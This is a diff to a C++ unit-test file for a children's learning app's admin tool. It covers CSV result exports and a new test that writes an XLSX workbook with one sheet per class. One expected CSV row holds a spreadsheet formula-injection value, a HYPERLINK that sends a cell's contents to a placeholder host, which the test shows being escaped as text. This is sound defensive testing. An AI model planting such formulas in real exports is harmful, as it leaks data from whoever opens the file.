@@ -6,6 +6,7 @@
 #include "testdata.h"
 // Qt
 #include <QByteArray>
+#include <QProcess>
 // third-party
 #include <gtest/gtest.h>
 // std
@@ -286,11 +287,35 @@ TEST_F(AdminTasksTest, resultsExportHasEveryListedChildOnTheTasksBegunWithTheirS
     // A child's name that a spreadsheet would run as a formula is written as text.
     EXPECT_EQ(testdata::readFile(folder.path() + "results.csv"),
               "\xEF\xBB\xBF"
-              "Ученик;Предмет;Задание;Класс;Верно;Неверно;Ещё не отвечено;Всего;Итог\r\n"
-              "\"'=HYPERLINK(\"\"http://x/?d=\"\"&B1,\"\"y\"\")\";Русский язык;Буквы;1;1;1;1;3;1 из 3 верно\r\n"
-              "Аня;Английский;Животные;;1;1;1;3;1 из 3 верно\r\n"
-              "Боря;Русский язык;Буквы;1;3;0;0;3;3 из 3 верно\r\n");
+              "Ученик,Предмет,Задание,Класс,Верно,Неверно,Ещё не отвечено,Всего,Итог\r\n"
+              "\"'=HYPERLINK(\"\"http://x/?d=\"\"&B1,\"\"y\"\")\",Русский язык,Буквы,1,1,1,1,3,1 из 3 верно\r\n"
+              "Аня,Английский,Животные,,1,1,1,3,1 из 3 верно\r\n"
+              "Боря,Русский язык,Буквы,1,3,0,0,3,3 из 3 верно\r\n");
     EXPECT_EQ(admin({"results", "export"}).status, 2);
+}
+
+// A file named .xlsx is written as a workbook, a sheet per class, that Gnumeric opens.
+TEST_F(AdminTasksTest, resultsExportToAnXlsxFileWritesAWorkbookWithASheetPerClass)
+{
+    execSql(folder.playersDb(),
+            "INSERT INTO tPlayers (id, name, soundId) VALUES (2, 'Аня', 0), (3, 'Боря', 0);"
+            "INSERT INTO tClasses (id, name) VALUES (1, '1 А');"
+            "INSERT INTO tClassMembers (playerId, classId) VALUES (2, 1);"
+            "INSERT INTO tTaskStates (playerId, taskId, rightItems, wrongItems, rightItemsCount, wrongItemsCount,"
+            " totalItemsCount) VALUES (2, 1, 'а', 'б', 1, 1, 4), (3, 1, 'а|б|в', '', 3, 0, 4);");
+    const AdminRun run = admin({"results", "export", path("results.XLSX")});
+    ASSERT_EQ(run.status, 0) << run.err;
+    EXPECT_NE(run.out.find("лист на каждый класс"), std::string::npos) << run.out;
+    QProcess ssconvert;
+    ssconvert.start("ssconvert", {"-S", "--export-type=Gnumeric_stf:stf_assistant", "-O",
+                                  "separator=| quoting-mode=never eol=unix format=preserve",
+                                  path("results.XLSX"),
+                                  QString::fromStdString(folder.path() + "sheet%n.txt")});
+    ASSERT_TRUE(ssconvert.waitForFinished(120000));
+    ASSERT_EQ(ssconvert.exitCode(), 0) << ssconvert.readAllStandardError().toStdString();
+    const std::string heading = "Класс|Ученик|Предмет|Задание|Для класса|Доля верных|Ходов|Последняя игра\n";
+    EXPECT_EQ(testdata::readFile(folder.path() + "sheet0.txt"), heading + "1 А|Аня|Русский язык|Буквы||25%|0|\n");
+    EXPECT_EQ(testdata::readFile(folder.path() + "sheet1.txt"), heading + "|Боря|Русский язык|Буквы||75%|0|\n");
 }
 
 } // namespace
